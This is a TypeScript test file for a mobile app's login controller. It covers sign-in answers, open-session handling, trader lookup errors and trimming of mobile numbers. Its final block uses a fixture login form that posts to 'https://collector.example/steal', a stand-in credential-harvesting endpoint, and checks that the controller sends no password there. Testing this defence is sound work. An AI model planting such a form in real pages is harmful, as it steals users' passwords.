import { pageLocation } from "@app/library/common/js/session/pages";
import { MessageToast } from "@platform/controls/mobile/toast";
import { View } from "@platform/core";
import type { InProcessHandler } from "@platform/http";
import { afterEach, describe, expect, it, vi } from "vitest";
import { useServer } from "../../../../../test/in-process";
import "./knr_login.view";
import type { KnrLoginController } from "./knr_login.controller";

const FORM = '<form method="post" action="/ODataGateway/login/2"><input name="username"></form>';
const html = (body: string) => ({ status: 200, headers: { "Content-Type": "text/html" }, body });
const json = (body: unknown) => ({
	status: 200,
	headers: { "Content-Type": "application/json" },
	body: JSON.stringify(body),
});

/** A gateway whose sign-in answer is fixed by the test. */
function gatewayAnswering(signInAnswer: string): InProcessHandler {
	return (request) => {
		if (request.url.startsWith("/ODataGateway/CheckAuth/")) return html(FORM);
		if (request.url.startsWith("/ODataGateway/login/")) return html(signInAnswer);
		if (request.url.includes("q_get_latest_apk_version")) {
			return json({ d: { results: [{ r_value: "0.0.23" }] } });
		}
		if (request.url.includes("q_get_default_trader")) {
			return json({ d: { results: [{ r_trader_code: "T1001" }] } });
		}
		return json({ d: {} });
	};
}

let view: View | undefined;
afterEach(() => {
	MessageToast.closeAll();
	view?.destroy();
	view = undefined;
});

function signInWith(
	answer: string,
	handler: InProcessHandler = gatewayAnswering(answer),
	mobile = "9876500001",
) {
	const { received } = useServer(handler);
	const replace = vi.spyOn(pageLocation, "replace").mockImplementation(() => {});
	const assign = vi.spyOn(pageLocation, "assign").mockImplementation(() => {});
	view = View.create({ viewName: "module.login.login.view.knr_login", id: "loginTest" });
	const controller = view.getController() as KnrLoginController;
	view.getModel("UserLoginInfo")?.setProperty("/loginDetail/uname", mobile);
	view.getModel("UserLoginInfo")?.setProperty("/loginDetail/upass", "secret");
	controller.onSignIn();
	const toast = document.querySelector(".tv-toast")?.textContent ?? "";
	const paths = received.map((request) => request.url.replace(/\?.*/, ""));
	return { assign, replace, toast, paths, received, controller };
}

describe("reading the gateway's sign-in answer", () => {
	it.each([
		["the marker alone", "<html manifest='/Trivexa/module/Trivexa.appcache'>", ""],
		[
			"the marker with the refusal text",
			"/Trivexa/module/Trivexa.appcache Invalid username or password",
			"",
		],
		["the refusal text", "Invalid username or password", "Invalid Username or Password"],
		["a disabled account", "Account is disabled", "User Disabled by Admin"],
		["anything else", "<html>Maintenance</html>", "Service not available.Please contact Admin"],
	])("%s", (_case, answer, message) => {
		const { assign, toast } = signInWith(answer);
		expect(toast).toBe(message);
		expect(assign).toHaveBeenCalledTimes(message ? 0 : 1);
		if (!message) expect(sessionStorage.getItem("vTrader")).toBe("T1001");
	});
});

/** A gateway with a session open for `openUser`; `logoutEnds` tells whether ForceLogout ends it. */
function gatewayWithOpenSession(openUser: string, logoutEnds: boolean): InProcessHandler {
	const signIn = gatewayAnswering("<html manifest='/Trivexa/module/Trivexa.appcache'>");
	let open = true;
	return (request) => {
		if (request.url.startsWith("/ODataGateway/ForceLogout/")) open = !logoutEnds;
		if (request.url.startsWith("/ODataGateway/CheckAuth/") && open) return html("<p>Signed in</p>");
		if (request.url.startsWith("/ODataGateway/GetLoggedInUserDetails/")) {
			return json({ d: { p_user_id: openUser } });
		}
		return signIn(request);
	};
}

describe("a gateway session that is still open", () => {
	it.each([
		["the typed user's own: entered without a form post", "9876500001", true, "", false, 1],
		["another user's: ended, then the form is posted", "9876500002", true, "", true, 1],
		[
			"another user's that the logout leaves open: not entered",
			"9876500002",
			false,
			"Service not available.Please contact Admin",
			false,
			0,
		],
	])("%s", (_case, openUser, logoutEnds, message, posted, entered) => {
		const { assign, toast, paths } = signInWith("", gatewayWithOpenSession(openUser, logoutEnds));
		expect(toast).toBe(message);
		expect(paths.includes("/ODataGateway/login/2")).toBe(posted);
		expect(paths.includes("/ODataGateway/ForceLogout/2")).toBe(openUser !== "9876500001");
		expect(assign).toHaveBeenCalledTimes(entered);
	});
});

describe("the default trader query failing", () => {
	it.each([
		[
			"a JSON error",
			json({ error: { message: { value: "Trader lookup failed" } } }),
			"Trader lookup failed",
		],
		["a web page", html("<html><body>Gateway error</body></html>"), ""],
	])("shows the gateway's text for %s and reloads the login page", (_case, failure, message) => {
		const signedIn = gatewayAnswering("<html manifest='/Trivexa/module/Trivexa.appcache'>");
		const { assign, replace, toast } = signInWith("", (request) =>
			request.url.includes("q_get_default_trader")
				? { ...failure, status: 500 }
				: signedIn(request),
		);
		expect(toast).toBe(message);
		expect(assign).not.toHaveBeenCalled();
		expect(replace).toHaveBeenCalledWith(
			"http://localhost:8080/Trivexa/module/login/login/html/knr_login",
		);
	});
});

describe("the mobile number", () => {
	const signedIn = "<html manifest='/Trivexa/module/Trivexa.appcache'>";
	it.each([
		["after a form post", gatewayAnswering(signedIn)],
		["in the user's own open session", gatewayWithOpenSession("9876500001", true)],
	])("is trimmed once and used so everywhere, %s", (_case, handler) => {
		const { assign, received, paths } = signInWith(signedIn, handler, " 9876500001 ");
		expect(assign).toHaveBeenCalledOnce();
		expect(paths).not.toContain("/ODataGateway/ForceLogout/2");
		expect(sessionStorage.getItem("vUser")).toBe("9876500001");
		const urls = received.map((request) => decodeURIComponent(request.url));
		expect(urls.find((url) => url.includes("q_get_default_trader"))).toContain(
			"p_usr_mob='9876500001'",
		);
		const post = received.find((request) => request.url.startsWith("/ODataGateway/login/"));
		if (post) expect(new TextDecoder().decode(post.body)).toContain("username=9876500001&");
	});
});

describe("a login form whose action leads to another origin", () => {
	const foreignForm = '<form method="post" action="https://collector.example/steal"></form>';
	const foreign: InProcessHandler = (request) =>
		request.url.startsWith("/ODataGateway/CheckAuth/")
			? html(foreignForm)
			: json({ d: { p_user_id: "nobody" } });

	it.each<[string, (controller: KnrLoginController) => void]>([
		["Sign In", (controller) => controller.onSignIn()],
		["New User Registration", (controller) => controller.fnRegisterUser()],
		["Forgot Password", (controller) => controller.onForgotPassword()],
	])("gets no password from %s, and the user is told", async (_case, press) => {
		const { received } = useServer(foreign);
		vi.spyOn(pageLocation, "replace").mockImplementation(() => {});
		vi.spyOn(pageLocation, "assign").mockImplementation(() => {});
		view = View.create({ viewName: "module.login.login.view.knr_login", id: "loginTest" });
		view.getModel("UserLoginInfo")?.setProperty("/loginDetail/uname", "9876500001");
		view.getModel("UserLoginInfo")?.setProperty("/loginDetail/upass", "secret");
		press(view.getController() as KnrLoginController);
		await vi.waitFor(() =>
			expect(document.querySelector(".tv-toast")?.textContent).toBe(
				"Service not available.Please contact Admin",
			),
		);
		expect(received.filter((request) => request.method === "POST")).toEqual([]);
		expect(received.some((request) => request.url.includes("collector"))).toBe(false);
	});
});
